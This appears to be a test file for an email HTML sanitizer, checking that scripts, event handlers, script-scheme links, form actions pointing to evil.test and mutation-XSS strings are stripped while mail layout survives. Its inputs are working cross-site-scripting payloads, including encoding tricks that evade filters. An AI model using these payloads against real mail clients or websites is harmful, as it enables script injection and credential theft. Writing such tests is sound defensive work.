import { sanitizeMessageHtml } from './html_sanitizer';
import { part } from './test_fixtures/document_part';
// GET /api/e/<id> of the reference service, for the mail its send-mail tool sends: the inline
// picture's "cid:" address already rewritten by the service to its absolute "/att/" address
import serviceSample from './test_fixtures/service_sample_mail.json';

const body = (html: string) => part(sanitizeMessageHtml(html), 'body');

describe('sanitizeMessageHtml removes', () => {
  it.each([
    ['a script element', '<p>Hi<script>document.title = "x"</script></p>', '<p>Hi</p>'],
    ['a script in SVG', '<svg><script>alert(1)</script><circle r="4"></circle></svg>', '<svg><circle r="4"></circle></svg>'],
    ['noscript with its content', '<noscript><img src="https://t.test/p.png"></noscript><p>x</p>', '<p>x</p>'],
    ['on* handlers in any case', '<img src="https://a.test/i.png" onerror="alert(1)" ONLOAD="x" onClick="y">', '<img src="https://a.test/i.png">'],
    ['handlers in SVG', '<svg onload="alert(1)"><rect width="2" onmouseover="x"></rect></svg>', '<svg><rect width="2"></rect></svg>'],
    ['a base address', '<base href="https://evil.test/"><a href="x">a</a>', '<a href="x">a</a>'],
    ['a refresh in the body', '<p>a</p><meta http-equiv="refresh" content="0;url=https://evil.test/">', '<p>a</p>'],
    [
      'where an image field would send its form',
      '<form><input type="image" src="https://a.test/go.png" formaction="https://evil.test" formtarget="_top"></form>',
      '<form><input type="image" src="https://a.test/go.png"></form>',
    ],
    [
      'where a form is sent',
      '<form action="https://evil.test/steal" method="post" target="_top"><input name="q"><button formaction="https://evil.test" formmethod="post">Go</button></form>',
      '<form><input name="q"><button>Go</button></form>',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link split by a tab and a line break', '<a href=" &#x09;java&#x0A;script:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link led by control characters', '<a href="&#x01;&#x1F;javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link spelled with named references', '<a href="java&NewLine;script&colon;alert(1)">x</a>', '<a>x</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
    ['a data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', '<a>x</a>'],
    ['a data: page as a picture', '<img src="data:text/html,<script>alert(1)</script>">', '<img>'],
    ['a javascript: picture', '<img src="javascript:alert(1)">', '<img>'],
    ['a script address among picture candidates', '<img srcset="https://a.test/1.png 1x, javascript:alert(1) 2x">', '<img>'],
    ['a javascript: background', '<table background="javascript:alert(1)"><tbody><tr><td>x</td></tr></tbody></table>', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
    ['a script link inside SVG', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', '<svg></svg>'],
    ['an external SVG reference', '<svg><use href="https://evil.test/s.svg#a"></use></svg>', '<svg><use></use></svg>'],
    ['SVG animation that could rewrite a link', '<svg><animate attributeName="href" to="javascript:alert(1)"></animate></svg>', '<svg></svg>'],
    ['HTML hidden in SVG', '<svg><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>', '<svg></svg>'],
    ['MathML', '<math><mtext><img src="x" onerror="alert(1)"></mtext></math><p>a</p>', '<p>a</p>'],
    ['frames and plug-ins', '<iframe src="https://evil.test"></iframe><object data="x.swf"></object><embed src="x.swf"><p>a</p>', '<p>a</p>'],
    ['templates', '<template><script>alert(1)</script></template><p>a</p>', '<p>a</p>'],
    ['comments, conditional ones too', '<!--[if mso]><script>x</script><![endif]--><p>a</p><!-- note -->', '<p>a</p>'],
    ['where a link would open', '<a href="https://a.test/" target="_blank" rel="opener" ping="https://t.test">x</a>', '<a href="https://a.test/">x</a>'],
    ['a frame given as inline HTML', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
  ])('%s', (_what, input, expected) => {
    expect(body(input)).toBe(expected);
  });

  it('what hides at the bottom of a mail nested far deeper than the call stack reaches, without failing', () => {
    const depth = 50_000;
    const output = body(`${'<div>'.repeat(depth)}<x-y><img src="x.png" onerror="alert(1)"><script>alert(2)</script>deep text</x-y>`);
    expect(output.endsWith(`<img src="x.png">deep text${'</div>'.repeat(depth)}`)).toBe(true);
    expect(output.split('<div>')).toHaveLength(depth + 1);
  });

  it('refreshes, base addresses and outside style sheets in the head, keeping its styles', () => {
    const output = sanitizeMessageHtml(
      '<html><head><meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/">' +
        '<link rel="stylesheet" href="https://evil.test/s.css"><title>T</title><style>.x{color:red}</style></head>' +
        '<body><p class="x">a</p></body></html>',
    );
    expect(part(output, 'head')).toBe('<style>.x{color:red}</style>');
    expect(part(output, 'body')).toBe('<p class="x">a</p>');
  });

  it('leaves nothing that a second pass would change, for any of the inputs above', () => {
    const tricky = [
      '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
      '<svg><desc><style><img src=x onerror=alert(1)></style></desc></svg>',
      '<table><a href="javascript:x"><tr><td>a</td></tr></a></table>',
      '<select><template><style><img src=x onerror=alert(1)></style></template></select>',
      '<table><tr><td><svg><td><style><img src=x onerror=alert(1)></style></td></svg></td></tr></table>',
    ];
    for (const input of tricky) {
      const once = sanitizeMessageHtml(input);
      expect(sanitizeMessageHtml(once)).toBe(once);
      expect(once).not.toMatch(/onerror|javascript:|<script|<img[^>]*\son/i);
    }
  });
});

describe('sanitizeMessageHtml keeps', () => {
  it.each([
    [
      'tables with their layout attributes and styles',
      '<table width="100%" cellpadding="0" cellspacing="0" bgcolor="#ffffff" border="0" role="presentation"><tbody><tr><td align="center" valign="top" colspan="2" style="padding:4px;color:#333">x</td></tr></tbody></table>',
    ],
    ['remote pictures with their size', '<img src="https://cdn.test/a.png" width="600" height="200" alt="Sale" style="display:block">'],
    ['inline data pictures', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot">'],
    ['picture candidates', '<img srcset="https://a.test/1.png 1x, data:image/png;base64,AAA= 2x" src="https://a.test/1.png">'],
    ['an unresolved cid: picture (it simply does not load)', '<img src="cid:logo@shop">'],
    ['lists', '<ul><li>a</li></ul><ol start="3" type="i"><li>b</li></ol>'],
    ['links of every scheme, for the link rule to decide', '<a href="https://a.test/x?y=1&amp;z=2">a</a><a href="mailto:a@b.test">b</a><a href="intent://x#Intent;end">c</a>'],
    ['styles in the body and classes', '<p>a</p><style>td.x { background: url(https://a.test/bg.png) }</style><div class="x" id="top" dir="rtl" lang="ar">a</div>'],
    ['media with their own controls', '<video controls="" poster="https://a.test/p.png"><source src="https://a.test/v.mp4" type="video/mp4"></video><audio controls="" src="https://a.test/a.mp3"></audio>'],
    ['drawings', '<svg width="10" height="10" viewBox="0 0 10 10"><circle cx="5" cy="5" r="4" fill="red"></circle><use href="#c"></use></svg>'],
    ['old formatting', '<center><font face="Arial" color="#ff0000" size="2">a</font><br><hr noshade=""></center>'],
  ])('%s', (_what, input) => {
    expect(body(input)).toBe(input);
  });

  it.each([
    ['Outlook paragraphs', '<p>a<o:p></o:p></p>', '<p>a</p>'],
    ['custom elements', '<x-card class="c"><b>y</b></x-card>', '<b>y</b>'],
  ])('the content of unknown elements: %s', (_what, input, expected) => {
    expect(body(input)).toBe(expected);
  });

  it("the service's own output whole: the table layout and the inline picture at its /att/ address", () => {
    const inline = serviceSample.atts.find((att) => att.cid !== null);
    expect(serviceSample.html).not.toContain('cid:');
    expect(serviceSample.html).toContain(`/att/${inline?.path}"`);
    expect(body(sanitizeMessageHtml(serviceSample.html))).toBe(part(serviceSample.html, 'body'));
  });

  it.each([
    ['<!DOCTYPE html><p>a</p>', '<!DOCTYPE html><html>'],
    ['<p>a</p>', '<html>'],
    ['<!DOCTYPE html PUBLIC "-//W3C//DTD XHTML 1.0 Transitional//EN" "http://www.w3.org/TR/xhtml1/DTD/xhtml1-transitional.dtd"><p>a</p>', '<!DOCTYPE html PUBLIC'],
  ])('the layout mode the document type of %s chose', (input, start) => {
    expect(sanitizeMessageHtml(input).startsWith(start)).toBe(true);
  });

  it("puts the app's own head elements first, ahead of the sender's styles", () => {
    const output = sanitizeMessageHtml('<head><style>p{color:red}</style></head><p>a</p>', [
      { tagName: 'meta', attributes: { charset: 'utf-8' } },
      { tagName: 'style', text: 'html { color: #000000 }' },
    ]);
    expect(part(output, 'head')).toBe('<meta charset="utf-8"><style>html { color: #000000 }</style><style>p{color:red}</style>');
  });
});
